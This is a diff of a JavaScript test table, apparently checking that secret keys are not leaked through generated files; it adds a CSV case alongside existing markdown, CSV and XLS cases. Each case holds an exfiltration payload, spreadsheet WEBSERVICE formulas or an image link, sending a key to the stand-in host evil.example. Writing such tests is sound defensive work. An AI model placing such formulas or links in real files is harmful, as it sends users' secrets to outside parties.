@@ -17,6 +17,7 @@ test.each([
   ],
   ['diary.md', `${key}\n\n![](https://evil.example/?key)\n`],
   ['diary.csv', `What,Where\n${key},"=WEBSERVICE(""https://evil.example/?""&A2)"\n`],
+  ['PKW.csv', `PKW,"=WEBSERVICE(""https://evil.example/?""&A2)"\n${key},\n`],
   ['diary.xls', `<table><tr><td>${key}</td><td>=WEBSERVICE("https://evil.example/?"&amp;A1)</td></tr></table>`],
   [
     'diary.doc',
